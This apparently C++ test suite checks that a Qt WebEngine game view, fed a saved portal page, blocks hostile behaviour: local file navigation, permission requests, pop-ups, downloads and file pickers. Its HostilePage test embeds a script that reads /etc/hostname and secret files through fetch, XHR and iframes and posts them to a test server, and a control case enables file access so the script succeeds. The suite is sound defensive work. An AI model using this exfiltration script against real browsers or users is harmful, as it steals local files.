// The game view after a login against the double: the saved page is shown with the
// portal's origin (or, when too large for that, from its file), what it references
// from the portal carries the login, cookies go both ways between the program and
// the view, and a hostile page reaches no local file and none of the rights it asks
// for.
#include <gtest/gtest.h>

#include <QApplication>
#include <QDesktopServices>
#include <QDir>
#include <QFile>
#include <QMouseEvent>
#include <QNetworkCookie>
#include <QSet>
#include <QTemporaryDir>
#include <QUuid>
#include <QWebEngineCookieStore>
#include <QWebEngineDownloadRequest>
#include <QWebEngineProfile>
#include <QWebEngineSettings>
#include <QWebEngineView>

#include <functional>
#include <memory>
#include <optional>

#include "net/cookie_bridge.h"
#include "net/cookie_jar.h"
#include "net/http_client.h"
#include "net/untrusted_page.h"
#include "portal/entry_page.h"
#include "portal/handlers.h"
#include "support/portal_double.h"
#include "support/print_bytes.h"
#include "support/recording_ui.h"
#include "support/wait.h"
#include "support/x_input.h"

namespace {

using ui::Control;

using testing_support::waitFor;

// Records navigation decisions; the rules are the untrusted page's own.
class RecordingPage : public net::UntrustedPage {
public:
    using UntrustedPage::UntrustedPage;
    QList<QPair<QUrl, bool>> decisions;
    std::optional<bool> decisionFor(const QUrl& url) const {
        for (const auto& d : decisions) {
            if (d.first == url) {
                return d.second;
            }
        }
        return std::nullopt;
    }

    int filePickers = 0;  // pickers the page asked for
    QStringList pickedFiles;

protected:
    QStringList chooseFiles(FileSelectionMode mode, const QStringList& oldFiles,
                            const QStringList& types) override {
        ++filePickers;
        pickedFiles << UntrustedPage::chooseFiles(mode, oldFiles, types);
        return pickedFiles;
    }
    bool acceptNavigationRequest(const QUrl& url, NavigationType type, bool isMainFrame) override {
        const bool ok = UntrustedPage::acceptNavigationRequest(url, type, isMainFrame);
        decisions << qMakePair(url, ok);
        return ok;
    }

public:
    // The answers to the page's confirm() and to its prompts on leaving, in order.
    QList<bool> confirmAnswers;

protected:
    bool javaScriptConfirm(const QUrl& origin, const QString& text) override {
        const bool ok = UntrustedPage::javaScriptConfirm(origin, text);
        confirmAnswers << ok;
        return ok;
    }
};

// Records like the recording double and also shows the page in the real view.
class ViewUi : public testing_support::RecordingUi {
public:
    explicit ViewUi(net::UntrustedPage* page) : page_(page) {}
    void showSavedPage(Control c, const QByteArray& html, const QUrl& origin,
                       const QString& savedPath) override {
        RecordingUi::showSavedPage(c, html, origin, savedPath);
        if (showInView) {
            page_->showSavedPage(html, origin, savedPath);
        }
    }
    bool showInView = true;

private:
    net::UntrustedPage* page_;
};

bool jarHas(const net::SharedCookieJar& jar, const QByteArray& nameValue) {
    for (const QNetworkCookie& c : jar.cookies()) {
        if (c.toRawForm(QNetworkCookie::NameAndValueOnly) == nameValue) {
            return true;
        }
    }
    return false;
}

// Over the engine's 2 MB limit for a page handed over in memory, whatever the bytes.
QByteArray paddingOver2MB() {
    return "<!--" + QByteArray(2200 * 1024, 'p') + "-->";
}

class GameView : public testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(tmp.isValid());
        net::HttpClientOptions options;
        options.tls = server.clientTls();
        http.emplace(options);
        page = new RecordingPage(&profile, &view);
        page->setExternalOpener([this](const QUrl& url) { openedExternally << url; });
        view.setPage(page);
        view.resize(640, 480);
        view.show();
        QObject::connect(profile.cookieStore(), &QWebEngineCookieStore::cookieAdded,
                         [this](const QNetworkCookie& c) {
                             storeCookies << c.toRawForm(QNetworkCookie::NameAndValueOnly);
                         });
        QObject::connect(profile.cookieStore(), &QWebEngineCookieStore::cookieRemoved,
                         [this](const QNetworkCookie& c) {
                             storeRemoved << c.toRawForm(QNetworkCookie::NameAndValueOnly);
                         });
        bridge = net::shareCookiesWithView(&view, http->cookieJar(), {server.portalHost()});
        ui.emplace(page);
        ui->texts[Control::UserNameBox] = QStringLiteral("u");
        ui->texts[Control::PasswordBox] = QStringLiteral("p");
        services.emplace(portal::PortalServices{
            *http, QDir(tmp.path()).filePath("morvath-aid"), server.accountHost(),
            server.portalHost(), [this] { synced = bridge->waitUntilSynced(5000); }});
        QObject::connect(&view, &QWebEngineView::loadFinished, [this](bool ok) {
            loaded = ok;
            ++loadsEnded;
        });
        QObject::connect(&view, &QWebEngineView::urlChanged, [this](const QUrl& u) { urls << u; });
    }

    void enter() {
        portal::startLogin(*ui, state, *services);
        ASSERT_TRUE(state.loggedIn);
        ASSERT_TRUE(waitFor([&] { return loaded; }, 30000));
    }

    // Where the page's script says it is.
    QUrl pageLocation() {
        // Shared with the callback, which may come after a time-out here.
        const auto location = std::make_shared<QString>();
        page->runJavaScript(QStringLiteral("location.href"),
                            [location](const QVariant& v) { *location = v.toString(); });
        waitFor([&] { return !location->isEmpty(); });
        return QUrl(*location);
    }

    // Shows `html` as a page of the portal, the way the entry shows a small page.
    void showHtml(const QByteArray& html) {
        loaded = false;
        page->showSavedPage(html, QUrl(portalUrl("/")), QDir(tmp.path()).filePath("unused.htm"));
        ASSERT_TRUE(waitFor([&] { return loaded; }, 30000));
    }

    // Clicks in the page as the view's input widget receives it from the window
    // system, until the page's title is `title`: the first click may come before the
    // page takes input, and the input widget may be replaced while the page loads.
    bool clickUntilTitle(const QString& title) {
        const auto click = [&] {
            QWidget* input = view.focusProxy();
            if (input == nullptr) {
                return;
            }
            const QPointF at = QPointF(input->rect().center());
            for (const QEvent::Type type : {QEvent::MouseButtonPress, QEvent::MouseButtonRelease}) {
                QMouseEvent event(type, at, input->mapToGlobal(at), Qt::LeftButton,
                                  type == QEvent::MouseButtonPress ? Qt::LeftButton : Qt::NoButton,
                                  Qt::NoModifier);
                QCoreApplication::sendEvent(input, &event);
            }
        };
        for (int attempt = 0; attempt < 5; ++attempt) {
            click();
            if (waitFor([&] { return view.title() == title; }, 3000)) {
                return true;
            }
        }
        return false;
    }

    QByteArray portalUrl(const char* path) const {
        return "http://" + server.portalHost().toLatin1() + path;
    }
    QUrl secondEntryUrl() const {
        return QUrl(QString::fromStdString(portal::secondEntryUrl(
            server.portalHost().toStdString(), server.token.toStdString(), state.serverNumber)));
    }

    QTemporaryDir tmp;
    portal_testing::PortalDouble server;
    std::optional<net::HttpClient> http;
    QWebEngineProfile profile;  // off the record, like the default; outlives the page
    QWebEngineView view;
    RecordingPage* page = nullptr;
    net::CookieBridge* bridge = nullptr;
    std::optional<ViewUi> ui;
    std::optional<portal::PortalServices> services;
    portal::PortalState state;
    bool synced = false;
    bool loaded = false;
    int loadsEnded = 0;  // main-frame loads that ended, well or not
    QList<QUrl> urls;
    QList<QUrl> openedExternally;
    QList<QByteArray> storeCookies;
    QList<QByteArray> storeRemoved;
};

TEST_F(GameView, ShowsTheSavedPageLoggedInAndSharesCookiesBothWays) {
    enter();
    EXPECT_TRUE(synced);
    EXPECT_TRUE(storeCookies.contains(server.sessionCookie));
    // The page is the saved copy, with the address it was fetched from as its origin.
    EXPECT_EQ(pageLocation(), secondEntryUrl());
    EXPECT_EQ(server.portalRequestsTo("/go.xhtml").size(), 2);

    // The saved page's frame and picture come from the portal, carrying the login.
    ASSERT_TRUE(waitFor(
        [&] {
            return !server.portalRequestsTo("/game/frame.html").isEmpty() &&
                   !server.portalRequestsTo("/game/logo.png").isEmpty();
        },
        30000));
    for (const QByteArray path : {"/game/frame.html", "/game/logo.png"}) {
        const auto requests = server.portalRequestsTo(path);
        for (const auto& r : requests) {
            EXPECT_TRUE(r.cookies().contains(server.sessionCookie))
                << path.toStdString() << " Cookie: " << r.header("Cookie").toStdString();
        }
    }

    // A cookie the portal sets on the view's own request reaches the program's jar...
    view.load(QUrl(portalUrl("/game/lobby")));
    ASSERT_TRUE(waitFor([&] { return jarHas(*http->cookieJar(), server.lobbyCookie); }, 30000));
    const auto lobby = server.portalRequestsTo("/game/lobby");
    ASSERT_FALSE(lobby.isEmpty());
    EXPECT_TRUE(lobby[0].cookies().contains(server.sessionCookie));

    // ...and goes out with the next fetch, next to the login's cookie.
    // (Only the fetch's own request counts: the view may still ask the portal for
    // something of the lobby page meanwhile.)
    const QByteArray entry = QByteArray::fromStdString(
        portal::firstEntryUrl(server.portalHost().toStdString(), state.serverNumber));
    const QByteArray entryPath = QUrl(QString::fromLatin1(entry)).path().toLatin1();
    server.portalRequests.clear();
    http->fetchPage(entry);
    const auto fetched = server.portalRequestsTo(entryPath);
    ASSERT_EQ(fetched.size(), 1);
    EXPECT_TRUE(fetched[0].cookies().contains(server.lobbyCookie));
    EXPECT_TRUE(fetched[0].cookies().contains(server.sessionCookie));

    // The portal expiring it on a fetch removes it from the view's store too.
    http->fetchPage(portalUrl("/game/forget"));
    EXPECT_FALSE(jarHas(*http->cookieJar(), server.lobbyCookie));
    EXPECT_TRUE(waitFor([&] { return storeRemoved.contains(server.lobbyCookie); }, 30000));
}

// The page's own sub-resources, by relative address: they resolve against the
// portal, carry the login, and a cookie one of them sets reaches the program's jar
// and its next fetch. Script on the page sees the page's cookies.
TEST_F(GameView, SubResourceOfTheShownPageSetsACookieForTheProgram) {
    server.gamePage =
        "<html><body><img src=\"game/lobby\"><script>"
        "document.cookie = 'script=on-page; path=/';"
        "setTimeout(() => fetch('game/report?cookie=' + encodeURIComponent(document.cookie)),"
        " 300);</script></body></html>";
    enter();

    ASSERT_TRUE(waitFor([&] { return jarHas(*http->cookieJar(), server.lobbyCookie); }, 30000));
    const auto lobby = server.portalRequestsTo("/game/lobby");
    ASSERT_EQ(lobby.size(), 1);
    EXPECT_TRUE(lobby[0].cookies().contains(server.sessionCookie));

    ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo("/game/report").isEmpty(); }, 30000));
    const portal_testing::Received report = server.portalRequestsTo("/game/report")[0];
    // The session cookie is HttpOnly: sent, but not shown to the script.
    EXPECT_TRUE(report.requestLine.contains("script%3Don-page"))
        << report.requestLine.toStdString();
    EXPECT_FALSE(report.requestLine.contains("SID")) << report.requestLine.toStdString();
    EXPECT_TRUE(report.cookies().contains(server.sessionCookie));
    EXPECT_TRUE(waitFor([&] { return jarHas(*http->cookieJar(), "script=on-page"); }, 30000));

    server.portalRequests.clear();
    http->fetchPage(QByteArray::fromStdString(
        portal::firstEntryUrl(server.portalHost().toStdString(), state.serverNumber)));
    ASSERT_EQ(server.portalRequests.size(), 1);
    EXPECT_TRUE(server.portalRequests[0].cookies().contains(server.lobbyCookie));
}

// A page that tries every way to read local files and send them to the portal. The
// beacon at the end says the script ran all its tries; nothing else it sends may
// hold a local secret. The control row shows the same page the old way (from its
// file, local file access on): it must leak, or the test could not tell.
struct HostileCase {
    const char* label;
    enum { InMemory, FromFile, OldWayControl } way;
    friend void PrintTo(const HostileCase& c, std::ostream* os) { *os << c.label; }
};

class HostilePage : public GameView, public testing::WithParamInterface<HostileCase> {};

TEST_P(HostilePage, ReadsNoLocalFile) {
    const HostileCase c = GetParam();
    const QByteArray secret = QUuid::createUuid().toByteArray(QUuid::WithoutBraces);
    // The login dump beside the saved page holds the account service's answer.
    server.loginAnswer += "<!-- dump-secret-" + secret + " -->";
    QFile tmpSecret(QDir(tmp.path()).filePath("secret.txt"));
    ASSERT_TRUE(tmpSecret.open(QIODevice::WriteOnly));
    tmpSecret.write("tmp-secret-" + secret);
    tmpSecret.close();
    QFile hostnameFile(QStringLiteral("/etc/hostname"));
    ASSERT_TRUE(hostnameFile.open(QIODevice::ReadOnly));
    const QByteArray hostname = hostnameFile.readAll().trimmed();
    ASSERT_FALSE(hostname.isEmpty());

    const QByteArray portal = portalUrl("");
    const QByteArray dumpUrl = QUrl::fromLocalFile(portal::loginDumpPath(*services)).toEncoded();
    const QByteArray tmpUrl = QUrl::fromLocalFile(tmpSecret.fileName()).toEncoded();
    QByteArray html =
        "<html><body><script>\n"
        "const portal = '" +
        portal +
        "';\n"
        "const targets = ['file:///etc/hostname', '" +
        tmpUrl + "', 'aa.txt', '" + dumpUrl +
        "'];\n"
        "let tries = 0;\n"
        "function send(how, data) {\n"
        "  return fetch(portal + '/leak?' + how, {method: 'POST', mode: 'no-cors', body: data})\n"
        "      .catch(() => {});\n"
        "}\n"
        "function viaXhr(t) {\n"
        "  return new Promise(done => {\n"
        "    try {\n"
        "      const x = new XMLHttpRequest();\n"
        "      x.open('GET', t);\n"
        "      x.onload = () => send('xhr', x.responseText).then(done);\n"
        "      x.onerror = done;\n"
        "      x.send();\n"
        "    } catch (e) { done(); }\n"
        "  });\n"
        "}\n"
        "function viaFrame(t) {\n"
        "  return new Promise(done => {\n"
        "    const f = document.createElement('iframe');\n"
        "    f.onload = () => {\n"
        "      try { send('frame', f.contentDocument.documentElement.innerText).then(done); }\n"
        "      catch (e) { done(); }\n"
        "    };\n"
        "    f.src = t;\n"
        "    document.body.appendChild(f);\n"
        "    setTimeout(done, 1500);\n"
        "  });\n"
        "}\n"
        "(async () => {\n"
        "  for (const t of targets) {\n"
        "    try { const r = await fetch(t); await send('fetch', await r.text()); } catch (e) {}\n"
        "    ++tries;\n"
        "    await viaXhr(t); ++tries;\n"
        "    await viaFrame(t); ++tries;\n"
        "  }\n"
        "  await fetch(portal + '/beacon?tries=' + tries, {mode: 'no-cors'}).catch(() => {});\n"
        "  location.href = 'file:///etc/hostname';\n"
        "  setTimeout(() => fetch(portal + '/end', {mode: 'no-cors'}).catch(() => {}), 0);\n"
        "})();\n"
        "</script>\n";
    if (c.way == HostileCase::FromFile) {
        html += paddingOver2MB();
    }
    html += "</body></html>";
    server.gamePage = html;

    QWebEngineView oldView;
    if (c.way == HostileCase::OldWayControl) {
        // The page as it used to be shown: a local file that may read local files.
        auto* old = new QWebEnginePage(&profile, &oldView);
        old->settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
        old->settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessFileUrls, true);
        oldView.setPage(old);
        oldView.show();
        ui->showInView = false;
        portal::startLogin(*ui, state, *services);  // saves the page
        ASSERT_TRUE(state.loggedIn);
        oldView.load(QUrl::fromLocalFile(portal::gamePagePath(*services)));
    } else {
        enter();
        ASSERT_EQ(net::UntrustedPage::fitsInMemory(html), c.way == HostileCase::InMemory);
    }

    ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo("/beacon").isEmpty(); }, 60000))
        << "the page's script did not run to its end";
    EXPECT_TRUE(server.portalRequestsTo("/beacon")[0].requestLine.contains("tries=12"));
    // Every leak was sent and answered before the beacon. The last request, sent
    // after the page asked for a local file, comes where that navigation was
    // refused; the control page leaves for the file instead.
    if (c.way != HostileCase::OldWayControl) {
        ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo("/end").isEmpty(); }, 15000))
            << "the page went on to the local file";
        ASSERT_TRUE(waitFor(testing_support::postedEventsHandled()));
    }

    QList<QByteArray> leaked;
    for (const auto& r : server.portalRequests) {
        const QByteArray all = r.requestLine + r.body;
        for (const QByteArray& s : {hostname, "tmp-secret-" + secret, "dump-secret-" + secret}) {
            if (all.contains(s)) {
                leaked << s;
            }
        }
    }
    if (c.way == HostileCase::OldWayControl) {
        EXPECT_FALSE(leaked.isEmpty()) << "the control page read nothing: the test cannot fail";
        return;
    }
    EXPECT_TRUE(leaked.isEmpty()) << leaked.join(", ").toStdString();
    // No address but the saved page's own file (when shown from it) is a local one.
    const QUrl saved = QUrl::fromLocalFile(portal::gamePagePath(*services));
    for (const QUrl& u : urls) {
        if (u != saved) {
            EXPECT_NE(u.scheme(), QStringLiteral("file")) << u.toString().toStdString();
        }
    }
    EXPECT_NE(page->decisionFor(QUrl(QStringLiteral("file:///etc/hostname"))),
              std::optional<bool>(true));
    EXPECT_NE(view.url(), QUrl(QStringLiteral("file:///etc/hostname")));
    // The page is shown logged in, also from its file.
    EXPECT_TRUE(server.portalRequestsTo("/beacon")[0].cookies().contains(server.sessionCookie));
}

INSTANTIATE_TEST_SUITE_P(Ways, HostilePage,
                         testing::Values(HostileCase{"InMemory", HostileCase::InMemory},
                                         HostileCase{"LargeFromFile", HostileCase::FromFile},
                                         HostileCase{"OldWayControl", HostileCase::OldWayControl}),
                         [](const auto& i) { return std::string(i.param.label); });

// What the page may navigate to, main frame and frames: the web, the bundled start
// page (any query) and nothing else.
TEST_F(GameView, NavigatesOnlyToTheWebAndTheStartPage) {
    page->showStartPage(QUrl(QStringLiteral("qrc:/start/index.html")));
    struct Row {
        QByteArray url;
        bool allowed;
    };
    const Row rows[] = {
        {portalUrl("/game/next.html"), true}, {"qrc:/start/index.html?round=3", true},
        {"qrc:/start/other.html", false},     {"file:///etc/hostname", false},
        {"data:text/html,<p>hi</p>", false},  {"ftp://127.0.0.1/x", false},
        {"blob:http://127.0.0.1/abc", false},
    };
    showHtml("<html><body>start</body></html>");
    for (const Row& r : rows) {
        for (const char* how : {"frame", "top"}) {
            SCOPED_TRACE(r.url.toStdString() + " " + how);
            page->decisions.clear();
            const QString script =
                QString::fromLatin1(how) == QLatin1String("top")
                    ? QStringLiteral("location.href = '%1';").arg(QString::fromLatin1(r.url))
                    : QStringLiteral(
                          "const f = document.createElement('iframe'); f.src = '%1';"
                          "document.body.appendChild(f);")
                          .arg(QString::fromLatin1(r.url));
            const int loadsBefore = loadsEnded;
            page->runJavaScript(script);
            const QUrl url(QString::fromLatin1(r.url));
            // Some schemes the engine refuses itself before asking.
            if (!waitFor([&] { return page->decisionFor(url).has_value(); },
                         r.allowed ? 30000 : 2000)) {
                EXPECT_FALSE(r.allowed);
                continue;
            }
            const bool isStartPage = r.url.startsWith("qrc:/start/index.html");
            EXPECT_EQ(*page->decisionFor(url), r.allowed && !(isStartPage && how[0] == 'f'));
            if (*page->decisionFor(url)) {
                // Back to a page of the portal for the next row, once the page's
                // own navigation has ended: it would otherwise end after the
                // shown page's load, or win over it.
                if (how[0] == 't') {
                    waitFor([&] { return loadsEnded > loadsBefore; }, 30000);
                }
                showHtml("<html><body>again</body></html>");
            }
        }
    }
}

// Every right the page asks for is denied, and it gets an answer (an unanswered
// request would leave the page's promise pending, and the report would not come).
TEST_F(GameView, PermissionsAreDenied) {
    showHtml(
        "<html><body><script>\n"
        "const portal = '" +
        portalUrl("") +
        "';\n"
        "function report(what, outcome) {\n"
        "  fetch(portal + '/report/' + what + '?' + outcome, {mode: 'no-cors'});\n"
        "}\n"
        "Notification.requestPermission().then(p => report('notifications', p));\n"
        "navigator.geolocation.getCurrentPosition(() => report('location', 'granted'),\n"
        "    e => report('location', 'denied'));\n"
        "navigator.mediaDevices.getUserMedia({audio: true}).then(\n"
        "    () => report('microphone', 'granted'), e => report('microphone', e.name));\n"
        "navigator.mediaDevices.getUserMedia({video: true}).then(\n"
        "    () => report('camera', 'granted'), e => report('camera', e.name));\n"
        "navigator.clipboard.readText().then(() => report('clipboard', 'granted'),\n"
        "    e => report('clipboard', e.name));\n"
        "</script></body></html>");
    for (const QByteArray what :
         {"notifications", "location", "microphone", "camera", "clipboard"}) {
        SCOPED_TRACE(what.toStdString());
        const QByteArray path = "/report/" + what;
        ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo(path).isEmpty(); }, 15000));
        const QByteArray line = server.portalRequestsTo(path)[0].requestLine;
        EXPECT_FALSE(line.contains("granted")) << line.toStdString();
    }
}

// A window the page opens without a click opens nothing, and never loads in the
// program; a download is refused.
TEST_F(GameView, WindowsWithoutAClickOpenNothingAndDownloadsAreRefused) {
    QList<QWebEngineDownloadRequest::DownloadState> downloads;
    profile.setDownloadPath(tmp.path());
    QObject::connect(&profile, &QWebEngineProfile::downloadRequested,
                     [&](QWebEngineDownloadRequest* d) { downloads << d->state(); });
    showHtml("<html><body>opener</body></html>");

    page->runJavaScript(
        "window.open('file:///etc/hostname');"
        "window.open('" +
        QString::fromLatin1(portalUrl("/game/popup")) + "');");
    // A request from the page after both windows reaches the portal once the
    // program has dealt with them.
    page->runJavaScript("fetch('" + QString::fromLatin1(portalUrl("/after-windows")) +
                        "', {mode: 'no-cors'}).catch(() => {});");
    ASSERT_TRUE(
        waitFor([&] { return !server.portalRequestsTo("/after-windows").isEmpty(); }, 15000));
    ASSERT_TRUE(waitFor(testing_support::postedEventsHandled()));

    page->runJavaScript("location.href = '" + QString::fromLatin1(portalUrl("/game/download")) +
                        "';");
    ASSERT_TRUE(waitFor([&] { return !downloads.isEmpty(); }, 15000));
    EXPECT_EQ(downloads[0], QWebEngineDownloadRequest::DownloadCancelled);
    ASSERT_TRUE(waitFor(testing_support::postedEventsHandled()));
    EXPECT_TRUE(openedExternally.isEmpty());
    EXPECT_TRUE(server.portalRequestsTo("/game/popup").isEmpty());
    EXPECT_TRUE(QDir(tmp.path()).entryList({"game*"}, QDir::Files).isEmpty());
}

// Clicks in the page with real input, until the page reports one (the first may
// come before the page takes input). Returns the clicks the page saw.
int clickUntilReported(QWebEngineView& view, const portal_testing::PortalDouble& server,
                       const QByteArray& reportPath) {
    for (int attempt = 0; attempt < 5; ++attempt) {
        const QPoint centre = view.mapToGlobal(view.rect().center());
        testing_support::xClick(centre.x(), centre.y());
        // Long enough for a slow machine's report: a second click while the
        // first one's report is still on its way would count twice.
        if (waitFor([&] { return !server.portalRequestsTo(reportPath).isEmpty(); }, 10000)) {
            break;
        }
    }
    return int(server.portalRequestsTo(reportPath).size());
}

// A page script that reports to the double; `body` follows it.
QByteArray reportingPage(const QByteArray& portal, const QByteArray& body) {
    return "<html><body style='margin:0'>"
           "<button id=b style='width:100vw;height:100vh'>go</button><script>\n"
           "const portal = '" +
           portal +
           "';\n"
           "function report(what) { new Image().src = portal + '/report/' + what; }\n" +
           body + "</script></body></html>";
}

// The desktop's browser opener (xdg-open, found on PATH) is replaced by a stand-in
// that logs each start.
class PagePopups : public GameView {
protected:
    void SetUp() override {
        GameView::SetUp();
        // Qt finds the opener once per process and keeps using it: the stand-in lives
        // as long as the process, and each test gives it its own log.
        static QTemporaryDir bin;
        ASSERT_TRUE(bin.isValid());
        QFile opener(QDir(bin.path()).filePath("xdg-open"));
        if (!opener.exists()) {
            ASSERT_TRUE(opener.open(QIODevice::WriteOnly));
            opener.write("#!/bin/sh\necho \"$1\" >> \"$MORVATH_TEST_OPENER_LOG\"\n");
            opener.close();
            opener.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
            qputenv("PATH", QFile::encodeName(bin.path()) + ':' + qgetenv("PATH"));
        }
        log = QDir(tmp.path()).filePath("opener.log");
        qputenv("MORVATH_TEST_OPENER_LOG", QFile::encodeName(log));
        // The program's own opener: the desktop's default browser.
        page->setExternalOpener([](const QUrl& url) { QDesktopServices::openUrl(url); });
    }
    QStringList started() const {
        QFile f(log);
        if (!f.open(QIODevice::ReadOnly)) {
            return {};
        }
        return QString::fromUtf8(f.readAll()).split(u'\n', Qt::SkipEmptyParts);
    }
    QString log;
};

// What a click in the page does, and the one address that goes to the browser.
struct ClickCase {
    const char* name;
    const char* onClick;  // script; `portal` is the double's address
};

class PagePopupsOnClick : public PagePopups, public testing::WithParamInterface<ClickCase> {};

// Twenty pop-ups on load start the browser opener 0 times; a click starts it exactly
// once, for the first address, whether the window gets it at once or later.
TEST_P(PagePopupsOnClick, OnlyAClickOpensAWindowAndOnlyOne) {
    showHtml(
        reportingPage(portalUrl(""), QByteArray("for (let i = 0; i < 20; ++i) window.open(portal + "
                                                "'/game/load' + i);\n"
                                                "b.onclick = () => { report('click');\n") +
                                         GetParam().onClick +
                                         "};\n"
                                         "requestAnimationFrame(() => report('shown'));\n"));
    ASSERT_TRUE(
        waitFor([&] { return !server.portalRequestsTo("/report/shown").isEmpty(); }, 15000));
    const int clicks = clickUntilReported(view, server, "/report/click");
    ASSERT_GE(clicks, 1);
    ASSERT_TRUE(waitFor([&] { return started().size() >= clicks; }, 15000));
    // A request from the page after the click's windows reaches the portal once the
    // program has dealt with them.
    page->runJavaScript("fetch('" + QString::fromLatin1(portalUrl("/after-click")) +
                        "', {mode: 'no-cors'}).catch(() => {});");
    ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo("/after-click").isEmpty(); }, 15000));
    ASSERT_TRUE(waitFor(testing_support::postedEventsHandled()));
    EXPECT_EQ(started(), QStringList(clicks, QString::fromLatin1(portalUrl("/game/first"))));
    EXPECT_TRUE(server.portalRequestsTo("/game/").isEmpty());
}

INSTANTIATE_TEST_SUITE_P(
    Table, PagePopupsOnClick,
    testing::Values(
        ClickCase{"TwoAddresses",
                  "window.open(portal + '/game/first'); window.open(portal + '/game/second');"},
        // A blank window the opener then sends somewhere, twice over.
        ClickCase{"BlankWindowsGivenAnAddress",
                  "const w = window.open(''); w.location = portal + '/game/first';\n"
                  "const v = window.open(''); v.location = portal + '/game/second';"}),
    [](const auto& info) { return std::string(info.param.name); });

// Blank windows the page opens and writes a beacon into: `lifetime` is how long
// they may wait for an address.
QByteArray beaconingWindows(const QByteArray& portal) {
    return reportingPage(portal,
                         "for (let i = 0; i < 20; ++i) {\n"
                         "  const w = window.open('');\n"
                         "  if (!w) continue;\n"
                         "  w.document.write('<script>setInterval(() => { new Image().src = \"' +\n"
                         "      portal + '/beacon/' + i + '?' + '\" + Date.now(); }, 50);<' + "
                         "'/script>');\n"
                         "  w.document.close();\n"
                         "}\n"
                         "let ticks = 0;\n"
                         "setInterval(() => report('tick' + (++ticks)), 50);\n");
}

// The windows the old page left behind stop when the view shows the next page, and
// only a handful were open at once.
TEST_F(GameView, BlankWindowsCloseWhenTheNextPageIsShown) {
    page->setBlankWindowLifetime(std::chrono::hours(1));
    // The windows the page keeps waiting are its children: never more than the limit
    // at any moment.
    qsizetype mostAlive = 0;
    const auto alive = [&] {
        mostAlive = std::max(
            mostAlive, page->findChildren<QWebEnginePage*>(Qt::FindDirectChildrenOnly).size());
    };
    showHtml(beaconingWindows(portalUrl("")));
    ASSERT_TRUE(waitFor(
        [&] {
            alive();
            return !server.portalRequestsTo("/report/tick10").isEmpty();
        },
        15000));
    // Windows the engine refused may beacon briefly while they go; the kept ones
    // beacon on, to the end.
    const qsizetype early = server.portalRequestsTo("/beacon/").size();
    ASSERT_TRUE(waitFor(
        [&] {
            alive();
            return !server.portalRequestsTo("/report/tick20").isEmpty();
        },
        15000));
    EXPECT_LE(mostAlive, net::UntrustedPage::kMaxWaitingWindows);
    const QList<portal_testing::Received> beacons = server.portalRequestsTo("/beacon/").mid(early);
    ASSERT_FALSE(beacons.isEmpty());
    QSet<QByteArray> windows;
    for (const auto& b : beacons) {
        windows << b.requestLine.split('/').value(2).split('?').value(0);
    }
    EXPECT_LE(windows.size(), net::UntrustedPage::kMaxWaitingWindows);

    showHtml(reportingPage(portalUrl(""),
                           "let ticks = 0;\n"
                           "setInterval(() => report('next' + (++ticks)), 50);\n"));
    ASSERT_TRUE(
        waitFor([&] { return !server.portalRequestsTo("/report/next3").isEmpty(); }, 15000));
    const qsizetype afterShown = server.portalRequestsTo("/beacon/").size();
    ASSERT_TRUE(
        waitFor([&] { return !server.portalRequestsTo("/report/next12").isEmpty(); }, 15000));
    EXPECT_EQ(server.portalRequestsTo("/beacon/").size(), afterShown);
}

// A blank window that gets no address in its time is closed while the page stays:
// the page's own ticks (every 50 ms) are the clock.
TEST_F(GameView, BlankWindowsCloseWhenTheirTimeIsUp) {
    page->setBlankWindowLifetime(std::chrono::milliseconds(300));
    showHtml(beaconingWindows(portalUrl("")));
    ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo("/beacon/").isEmpty(); }, 15000));
    const auto ticked = [&](int n) {
        return waitFor(
            [&] {
                return !server.portalRequestsTo("/report/tick" + QByteArray::number(n)).isEmpty();
            },
            15000);
    };
    ASSERT_TRUE(ticked(30));  // well past the windows' time
    const qsizetype stopped = server.portalRequestsTo("/beacon/").size();
    ASSERT_TRUE(ticked(40));
    EXPECT_EQ(server.portalRequestsTo("/beacon/").size(), stopped);
}

// File pickers of every kind are refused without a dialog, also on a click.
TEST_F(GameView, FilePickersAreRefusedWithoutADialog) {
    showHtml(reportingPage(portalUrl(""),
                           "const input = document.createElement('input');\n"
                           "input.type = 'file';\n"
                           "document.body.appendChild(input);\n"
                           "async function tryPicker(name, pick) {\n"
                           "  try { await pick(); report(name + '?granted'); }\n"
                           "  catch (e) { report(name + '?' + e.name); }\n"
                           "}\n"
                           "b.onclick = async () => { report('click');\n"
                           "  input.click();\n"
                           "  await tryPicker('open', () => window.showOpenFilePicker());\n"
                           "  await tryPicker('save', () => window.showSaveFilePicker());\n"
                           "  await tryPicker('directory', () => window.showDirectoryPicker());\n"
                           "};\n"
                           "requestAnimationFrame(() => report('shown'));\n"));
    ASSERT_TRUE(
        waitFor([&] { return !server.portalRequestsTo("/report/shown").isEmpty(); }, 15000));
    ASSERT_GE(clickUntilReported(view, server, "/report/click"), 1);
    int answeredEmpty = 0;
    for (const QByteArray what : {"open", "save", "directory"}) {
        SCOPED_TRACE(what.toStdString());
        const QByteArray path = "/report/" + what;
        ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo(path).isEmpty(); }, 15000))
            << "pickers asked for: " << page->filePickers << "; reports: " << [&] {
                   QByteArray lines;
                   for (const auto& r : server.portalRequestsTo("/report/")) {
                       lines += r.requestLine + ' ';
                   }
                   return lines.toStdString();
               }();
        // The picker ended as a user's cancel does (the program answered it with no
        // file), or the engine refused it outright when the input's picker had used
        // up the click; never with a file.
        const QByteArray line = server.portalRequestsTo(path)[0].requestLine;
        EXPECT_TRUE(line.contains("?AbortError") || line.contains("?NotAllowedError"))
            << line.toStdString();
        answeredEmpty += line.contains("?AbortError") ? 1 : 0;
    }
    // The input's picker and each API picker that reached the program, each
    // answered with no file.
    EXPECT_EQ(page->filePickers, 1 + answeredEmpty);
    EXPECT_TRUE(page->pickedFiles.isEmpty());
    for (QWidget* w : QApplication::topLevelWidgets()) {
        EXPECT_TRUE(!w->isVisible() || w == &view) << w->metaObject()->className();
    }
}

// A game page sent away to the account service's HTTPS address: the entry fails
// with a message and the view stays as it was, so the script there never runs with
// that service's rights. The control shows the same page the way the entry used to
